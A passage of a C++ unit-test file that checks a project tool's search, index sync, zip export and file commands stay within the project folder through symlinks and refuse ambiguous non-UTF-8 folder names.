  search_in_directory(project + "/openspec/specs", "needle", "spec", hits, project);
  // Once where it lies and once through the first link that reaches it, not 2^14 times.
  ASSERT_EQ(hits.size(), 2u);
  EXPECT_EQ(hits[0].line_content, "needle");
}

TEST_F(ManyPaths, TheIndexTakesEachRealFolderOnceAndStaysInside) {
  // The index is opened for the project before syncing the specs folder into it.
  ASSERT_TRUE(db::DB_MANAGER().init(project).ok());
  db::SyncedSet synced;
  auto n = db::DB_MANAGER().with_connection([&](db::Connection& c) {
    return db::SyncManager::sync_directory(c, project, project + "/openspec/specs", db::DocType::spec, synced);
  });
  // Closed before any ASSERT, so a failing check does not return early and leave the shared
  // manager open for later tests.
  db::DB_MANAGER().close();
  ASSERT_TRUE(n.ok()) << n.error();
  EXPECT_EQ(*n, 2);  // once in its place, once through the first link
  // No synced path may pass through the link to outside.
  for (const auto& p : synced) EXPECT_EQ(p.find("/out/"), std::string::npos) << p;
}

TEST_F(ManyPaths, TheExportTakesEachRealFolderOnceAndStaysInside) {
  std::string zip = t.path("export.zip");
  auto st = backup::export_openspec(project, zip);
  ASSERT_TRUE(st.ok()) << st.error();
  auto fd = zip::Reader::open_file(zip);
  ASSERT_TRUE(fd.ok());
  auto reader = zip::Reader::from_fd(*fd);
  ASSERT_TRUE(reader.ok());
  int specs = 0;
  // Every entry name is checked so that nothing under the "out" link reached the archive, and
  // spec.md files are counted.
  for (uint64_t i = 0; i < reader->count(); ++i) {
    auto e = reader->entry(i);
    ASSERT_TRUE(e.ok());
    EXPECT_EQ(e->name.find("specs/out/"), std::string::npos) << e->name;
    if (fs::file_name(e->name) == "spec.md") ++specs;
  }
  EXPECT_EQ(specs, 2);  // once in its place, once through the first link
}

// ---- names that are not UTF-8 ----

// "\xFF" is listed as U+FFFD; a folder literally named U+FFFD must not be what that name acts on.
TEST_F(Confinement, ANameShownInItsLossyFormNeverActsOnTheFolderLiterallySoNamed) {
  const std::string shown = "\xEF\xBF\xBD";
  // A change folder whose name is the raw, invalid byte, beside a folder literally named with the
  // replacement character.
  t.write("project/openspec/changes/\xFF/proposal.md", "raw\n");
  t.write("project/openspec/changes/" + shown + "/proposal.md", "literal\n");
  // Deleting by the shown name is refused, because that name could mean either folder.
  auto deleted = run("delete_change", Json{{"projectPath", project}, {"changeId", shown}});
  ASSERT_EQ(deleted.kind, app::Outcome::Kind::error);
  EXPECT_EQ(deleted.error, "Refusing to change " + project + "/openspec/changes/" + shown + ": \"" + shown +
                               "\" also names an entry whose name is not valid UTF-8");
  // The refusal left the literal folder untouched.
  EXPECT_EQ(t.read("project/openspec/changes/" + shown + "/proposal.md"), "literal\n");

  // A read by the same name is refused too, with the reason placed in the invalid-arguments text
  // for filePath.
  auto read = run("read_file", Json{{"filePath", project + "/openspec/changes/" + shown + "/proposal.md"}});
  ASSERT_EQ(read.kind, app::Outcome::Kind::error);
  EXPECT_EQ(read.error, app::invalid_args_text("read_file", "filePath",
                                               "\"" + shown + "\" also names an entry whose name is not valid UTF-8"));

  // Without a name that reads so, the literal folder is acted on as before.
  std::filesystem::remove_all(t.path("project/openspec/changes/\xFF"));
  auto plain = run("read_file", Json{{"filePath", project + "/openspec/changes/" + shown + "/proposal.md"}});
  ASSERT_EQ(plain.kind, app::Outcome::Kind::ok) << plain.error;
  EXPECT_EQ(plain.value, "literal\n");
  // Now the delete succeeds and removes the literal folder.
  EXPECT_EQ(run("delete_change", Json{{"projectPath", project}, {"changeId", shown}}).kind, app::Outcome::Kind::ok);
  EXPECT_FALSE(std::filesystem::exists(t.path("project/openspec/changes/" + shown)));
}

}  // namespace
}  // namespace veltrix::commands::project
